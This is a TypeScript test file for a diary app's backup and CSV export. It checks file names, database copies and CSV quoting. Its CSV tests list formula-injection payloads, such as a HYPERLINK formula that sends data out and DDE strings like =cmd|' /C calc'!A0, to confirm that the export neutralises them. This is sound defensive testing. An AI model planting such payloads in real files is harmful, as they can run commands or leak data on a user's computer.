/*
 * Checks the files that leave the app, from their names to their bytes. Lines are saved to the
 * diary, a backup or CSV export runs, and the in-memory share sheet holds what it was offered for
 * the test to examine. Backups are compared with the database file and followed until their
 * temporary copy is gone; CSV text is read by a strict parser, by papaparse and by the app's own
 * import. The clock stands at 5 March 2021, 20:15 local time, unless a test moves it, which fixes
 * the file names.
 */
import Papa from 'papaparse';
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';

import { DiaryLine } from '../diary/diary_line';
import type { MemoryShareService } from '../platform/share';
import { shareService } from '../platform/share';
import type { NodeSqliteService } from '../storage/sqlite_node';
import { sqlite } from '../storage/sqlite';
import { DIARY_PATH } from '../test/diaries';
import { exportFileName } from './diary_files';
import { readExport } from './import/read_export';
import { bytesSource } from './import/zip_archive';
import { diaryDatabase } from '../diary/diary_database';
import { saveLine } from '../diary/line_queries';
import { backUpDiary, exportDiaryCsv } from './diary_export';

function shared(): MemoryShareService {
  return shareService.get() as MemoryShareService;
}

/**
 * The date has to be "dd-MM-yyyy": its parts fill the numeric fields, so these can't disagree with
 * the text.
 */
function line(date: string, text: string): DiaryLine {
  const [day, month, year] = date.split('-').map(Number);
  return Object.assign(new DiaryLine(), { year, month, day, date, line: text });
}

/** A strict reader of quoted CSV: every field in quotes, rows ending in "\n". */
function parseCsv(text: string): string[][] {
  const rows: string[][] = [];
  let fields: string[] = [];
  let i = 0;
  while (i < text.length) {
    if (text[i] !== '"') throw new Error(`unquoted field at ${i}`);
    let field = '';
    i++;
    for (;;) {
      if (i >= text.length) throw new Error('unterminated field');
      // A doubled quote stands for one quote and the field goes on; a single one ends it. Anything
      // else, commas and line breaks included, belongs to the field.
      if (text[i] === '"') {
        if (text[i + 1] === '"') {
          field += '"';
          i += 2;
          continue;
        }
        i++;
        break;
      }
      field += text[i++];
    }
    fields.push(field);
    // After a comma the loop expects another opening quote, so an empty field must be written as
    // "" to be accepted.
    if (text[i] === ',') i++;
    else if (text[i] === '\n') {
      rows.push(fields);
      fields = [];
      i++;
    } else throw new Error(`stray character at ${i}`);
  }
  // A row is only stored at its line feed, so fields left over here belong to a row that was never
  // ended.
  if (fields.length) throw new Error('last row lacks its line feed');
  return rows;
}

beforeEach(() => {
  vi.useFakeTimers({ toFake: ['Date'] });
  vi.setSystemTime(new Date(2021, 2, 5, 20, 15));
});

// Some tests below fake setTimeout as well; this gives the real one back before the next test.
afterEach(() => {
  vi.useRealTimers();
});

describe('export file names', () => {
  it.each([
    [new Date(2021, 2, 5, 20, 15), 'tavrin_05-03-2021'],
    [new Date(2021, 2, 5, 0, 0), 'tavrin_05-03-2021'],
    [new Date(2021, 2, 5, 23, 59), 'tavrin_05-03-2021'],
    // 00:30 in Amsterdam is still the previous day in UTC; the local day counts.
    [new Date(2021, 2, 28, 0, 30), 'tavrin_28-03-2021'],
    [new Date(2021, 11, 31, 23, 30), 'tavrin_31-12-2021'],
  ])('%s gives %s', (now, stem) => {
    expect(exportFileName(now, 'db')).toBe(`${stem}.db`);
    expect(exportFileName(now, 'csv')).toBe(`${stem}.csv`);
  });
});

describe('backup', () => {
  it('offers a byte-for-byte copy of the diary file, named after the day', async () => {
    await saveLine(line('05-03-2021', 'a line worth keeping'));

    await backUpDiary();

    const offer = shared().last!;
    expect(offer).toMatchObject({
      title: 'Share export',
      fileName: 'tavrin_05-03-2021.db',
      mimeType: 'application/octet-stream',
    });
    // The offer already holds its bytes, so closing the diary now can't change them; the file is
    // read as the closed connection left it.
    await (await diaryDatabase()).close();
    const files = await (sqlite.get() as NodeSqliteService).files();
    // Compared as buffers: an element-by-element toEqual of a 72 KB file takes seconds.
    const file = files.get(DIARY_PATH)!;
    expect(offer.bytes.length).toBe(file.length);
    expect(Buffer.compare(Buffer.from(offer.bytes), Buffer.from(file))).toBe(0);
  });

  it('takes the copy after statements already issued, never in the middle of them', async () => {
    await diaryDatabase();
    // The saves are started but not awaited, so they are still pending when the backup asks for
    // its copy. The copy must hold all three.
    const saves = ['one', 'two', 'three'].map((text) => saveLine(line('05-03-2021', text)));

    await backUpDiary();
    await Promise.all(saves);

    // The offered bytes are written to a path of their own, so that the engine opens and checks
    // the copy, not the diary. quick_check yields the single row "ok" when it finds no damage.
    const path = '/databases/check.db';
    await sqlite.get().writeFile(path, shared().last!.bytes);
    const copy = await sqlite.get().openReadOnly(path);
    expect(await copy.rawQuery('PRAGMA quick_check')).toEqual([{ quick_check: 'ok' }]);
    expect(
      (await copy.rawQuery('select line from diary_line order by id')).map((r) => r.line),
    ).toEqual(['one', 'two', 'three']);
    await copy.close();
  });
});

describe('the copy a backup hands out', () => {
  const answers: [string, 'take' | 'dismiss' | Error][] = [
    ['taken', 'take'],
    ['dismissed', 'dismiss'],
    ['refused', new Error('the sheet refused it')],
  ];

  it.each(answers)(
    'stays on disk a minute after the sheet was %s, then goes',
    async (_, answer) => {
      // The removal hangs on a timer, so setTimeout is faked here too, and the date is set again
      // for the newly installed clock.
      vi.useFakeTimers({ toFake: ['Date', 'setTimeout'] });
      vi.setSystemTime(new Date(2021, 2, 5, 20, 15));
      await saveLine(line('05-03-2021', 'a line worth keeping'));
      const copies = await (sqlite.get() as NodeSqliteService).copies();
      shared().willAnswer(answer);

      // A refusal rejects, and backUpDiary passes it on; its `finally` has set the removal timer
      // by then, which is why all three answers end alike.
      await backUpDiary().catch(() => false);

      expect([...copies.keys()]).toEqual(['tavrin_05-03-2021.db']);
      // 59 seconds and then one more make up the 60,000 ms of COPY_KEPT_MS. The async form also
      // lets the promises started by the timer settle. `copies` is fetched once and shows the
      // later removal.
      await vi.advanceTimersByTimeAsync(59_000);
      expect(copies.size).toBe(1);
      await vi.advanceTimersByTimeAsync(1_000);
      expect(copies.size).toBe(0);
    },
  );

  it("is replaced by the next backup, whose copy outlives the first one's minute", async () => {
    vi.useFakeTimers({ toFake: ['Date', 'setTimeout'] });
    vi.setSystemTime(new Date(2021, 2, 5, 20, 15));
    const copies = await (sqlite.get() as NodeSqliteService).copies();
    await backUpDiary();
    await vi.advanceTimersByTimeAsync(30_000);
    // Setting the date changes the next file's name but runs no timer. The first timer is due at
    // 60 s, the second, started at 30 s, at 90 s.
    vi.setSystemTime(new Date(2021, 2, 6, 9, 0));

    await backUpDiary();
    await vi.advanceTimersByTimeAsync(30_000);

    // At 60 s the first timer has fired, found a newer copy counted and left it alone. The new
    // day's name shows which copy remains.
    expect([...copies.keys()]).toEqual(['tavrin_06-03-2021.db']);
    expect(shared().shared.map((offer) => offer.fileName)).toEqual([
      'tavrin_05-03-2021.db',
      'tavrin_06-03-2021.db',
    ]);
  });
});

describe('CSV export', () => {
  async function exported(): Promise<string> {
    await exportDiaryCsv();
    const offer = shared().last!;
    expect(offer).toMatchObject({
      title: 'Share export',
      fileName: 'tavrin_05-03-2021.csv',
      mimeType: 'text/csv',
    });
    // With `fatal`, bytes that are not valid UTF-8 throw instead of turning into replacement
    // characters.
    return new TextDecoder('utf-8', { fatal: true }).decode(offer.bytes);
  }

  it('holds only the header for an empty diary', async () => {
    expect(await exported()).toBe('"Date","Entry"\n');
  });

  it('keeps every line whole, whatever it holds, newest year first', async () => {
    const texts = [
      ['05-03-2019', 'milk, eggs, bread'],
      ['05-03-2021', 'she said "hi" and left'],
      ['06-03-2020', 'first line\nsecond line\r\nthird'],
      ['07-03-2021', 'party 🎉🇳🇱 ok'],
      ['08-03-2018', ''],
      ['09-03-2020', '"'],
    ];
    for (const [date, text] of texts) await saveLine(line(date!, text!));

    const csv = await exported();

    const rows = parseCsv(csv);
    expect(rows[0]).toEqual(['Date', 'Entry']);
    const body = rows.slice(1);
    expect(body.map((r) => r[0]!.slice(-4))).toEqual([
      '2021',
      '2021',
      '2020',
      '2020',
      '2019',
      '2018',
    ]);
    // The export sorts by year alone, so the order within 2021 or 2020 is not promised: the rows
    // are compared as a set. The six pairs all differ, so the set hides no loss.
    expect(new Set(body.map((r) => `${r[0]}|${r[1]}`))).toEqual(
      new Set(texts.map(([date, text]) => `${date}|${text}`)),
    );
    expect(csv).toContain('"05-03-2021","she said ""hi"" and left"\n');
    // A row ended by CRLF would put it right before the next row's opening quote. The CRLF inside
    // the saved text is followed by "third" and does not match.
    expect(csv).not.toContain('\r\n"');
  });
  // A spreadsheet opening the file runs these as formulas: a link that sends the diary away,
  // or a command on the computer. Each must come out as text, after an apostrophe.
  it.each([
    ['an equals sign', '=HYPERLINK("http://example.com/?q="&A2,"open")'],
    ['a command', "=cmd|' /C calc'!A0"],
    ['a plus', "+1+cmd|' /C calc'!A0"],
    ['a minus', '-2+3'],
    ['an at sign', '@SUM(1,2)'],
    ['a tab', '\t=1+2'],
    ['a carriage return', '\r=1+2'],
    ['a formula going on after a line break', '=1+2\nsecond line'],
    ['a minus going on after a carriage return', '-1\r\n-2'],
    ['a lone equals sign', '='],
    ['an apostrophe already', "'=1+2"],
    ['two apostrophes already', "''-1"],
  ])('writes a line that begins with %s as text', async (_name, text) => {
    await saveLine(line('05-03-2021', text));
    const csv = await exported();
    expect(parseCsv(csv)).toEqual([
      ['Date', 'Entry'],
      ['05-03-2021', `'${text}`],
    ]);
    // papaparse must see the same cells. Its line end is given rather than guessed from text that
    // holds other breaks, and the slice drops the empty row it makes of the final line feed.
    expect(Papa.parse<string[]>(csv, { newline: '\n' }).data.slice(0, 2)).toEqual([
      ['Date', 'Entry'],
      ['05-03-2021', `'${text}`],
    ]);
  });

  // Only a sign at the very start, or after nothing but apostrophes, gets an apostrophe: in "'tis"
  // a letter follows, so nothing is added.
  it.each([
    ['a sign inside the line', 'a = b + c - d @ home'],
    ['a space before the sign', ' =1+2'],
    ['a line break before the sign', '\n=1+2'],
    ['a full-width equals sign', '\uff1d1+2'],
    ['an apostrophe before a letter', "'tis the season"],
  ])('leaves a line with %s as it is', async (_name, text) => {
    await saveLine(line('05-03-2021', text));
    expect(parseCsv(await exported())).toEqual([
      ['Date', 'Entry'],
      ['05-03-2021', text],
    ]);
  });

  it('reads back through the diary import as the lines it was written from', async () => {
    const texts = ['=1+2', "'=1+2", "''@home", '-', '\tindented', 'plain, with "quotes"'];
    for (const [index, text] of texts.entries()) {
      await saveLine(line(`0${index + 1}-03-2021`, text));
    }
    const read = await readExport(bytesSource(new TextEncoder().encode(await exported())));
    expect(read.format).toBe('ownCsv');
    // All lines share one year, so their order is open. Each has a day of its own, and sorting
    // both sides pairs them by date.
    expect(read.entries.map(({ date, line }) => [date, line]).sort()).toEqual(
      texts.map((text, index) => [`0${index + 1}-03-2021`, text]).sort(),
    );
  });
});
